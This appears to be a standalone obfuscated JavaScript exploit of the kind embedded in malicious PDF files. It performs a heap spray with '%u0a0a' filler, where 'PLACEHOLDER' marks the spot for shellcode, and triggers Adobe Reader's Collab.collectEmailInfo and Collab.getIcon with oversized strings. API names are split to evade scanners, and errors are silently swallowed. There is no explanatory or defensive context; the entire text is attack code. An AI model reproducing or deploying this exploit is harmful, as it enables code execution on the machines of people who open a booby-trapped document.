var Q=this,z1="",z2=unescape("%u0a0a"),k9=["coll","ectEm","ailInfo"].join("");
function r(a,n){var t=a;while(t.length<n)t=t+t;return t.substr(0,n);}
z1=r(z2,0x2000);
var ar=[];for(var j=0;j<0x1c0;j++){ar.push(r(z2,0x10000)+"PLACEHOLDER");}
try{Q["Col"+"lab"][k9]({subj:"",msg:z1});}catch(e){}
try{Q["Col"+"lab"]["get"+"Icon"](r("N.",0x1000)+"_N.bundle");}catch(e){}
